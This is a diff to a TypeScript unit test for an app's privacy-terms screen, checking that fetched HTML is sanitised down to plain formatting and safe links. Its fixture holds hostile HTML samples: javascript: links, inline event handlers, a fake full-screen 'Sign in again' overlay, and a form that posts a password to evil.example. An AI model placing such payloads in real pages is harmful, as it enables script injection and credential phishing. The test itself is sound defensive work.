@@ -12,7 +12,15 @@ const HOSTILE = [
   '<a href="javascript:window.ran = true">tap me</a>',
   '<p onclick="window.ran = true">Click</p>',
   '<iframe src="javascript:window.ran = true" title="frame"></iframe>',
+  '<style>ion-content { display: none }</style>',
+  '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff">Sign in again</div>',
+  '<p class="ion-hide">Hidden by the app\'s own classes</p>',
+  '<form action="https://evil.example/collect" method="post"><input name="password"><button>Send</button></form>',
+  '<a href="/app/">a path of the app</a> <a href="mailto:help@example.com">mail us</a>',
 ].join('');
+
+// What a link may carry once the app has set where it opens.
+const LINK_ATTRIBUTES = ['href', 'title', 'target', 'rel'];
 
 async function render(reply: RestResult<unknown>) {
   const rest = { GetRequest: vi.fn(async () => reply) };
@@ -23,7 +31,7 @@ async function render(reply: RestResult<unknown>) {
 }
 
 describe('Privacy', () => {
-  it('reads the terms with the id "1" and shows their rich text with nothing active left in it', async () => {
+  it('reads the terms with the id "1" and shows their text formatting and web links alone', async () => {
     const { fixture, screen, body, rest } = await render({ ok: true, data: { privacy: { testo: HOSTILE } } });
     expect(rest.GetRequest).toHaveBeenCalledExactlyOnceWith('PrivacyAF', '1');
     await vi.waitFor(() => expect(body().textContent).toContain('Read all of it'));
@@ -32,13 +40,22 @@ describe('Privacy', () => {
     expect(body().querySelector('h2')?.textContent).toBe('Terms');
     expect(body().querySelector('strong')?.textContent).toBe('all');
     expect(body().querySelector('a[href="https://example.com/more"]')).not.toBeNull();
-    expect(body().querySelector('script, iframe')).toBeNull();
-    const active = Array.from(body().querySelectorAll('*')).filter((el) =>
-      el.getAttributeNames().some((name) => name.startsWith('on')),
+    const terms = body().querySelector('.terms') as HTMLElement;
+    expect(terms.querySelector('script, iframe, img, style, div, form, input, button')).toBeNull();
+    const attributes = Array.from(terms.querySelectorAll('*')).flatMap((el) => el.getAttributeNames());
+    expect(attributes.filter((name) => !LINK_ATTRIBUTES.includes(name))).toEqual([]);
+    const links = Array.from(terms.querySelectorAll('a[href]')).map((a) => ({
+      href: a.getAttribute('href'),
+      target: a.getAttribute('target'),
+      rel: a.getAttribute('rel'),
+    }));
+    expect(links).toEqual(
+      ['https://example.com/more', 'mailto:help@example.com'].map((href) => ({
+        href,
+        target: '_blank',
+        rel: 'noopener noreferrer',
+      })),
     );
-    expect(active).toEqual([]);
-    const links = Array.from(body().querySelectorAll('a')).map((a) => a.getAttribute('href'));
-    expect(links.filter((href) => href?.startsWith('javascript:'))).toEqual([]);
   });
 
   it.each<[string, RestResult<unknown>]>([
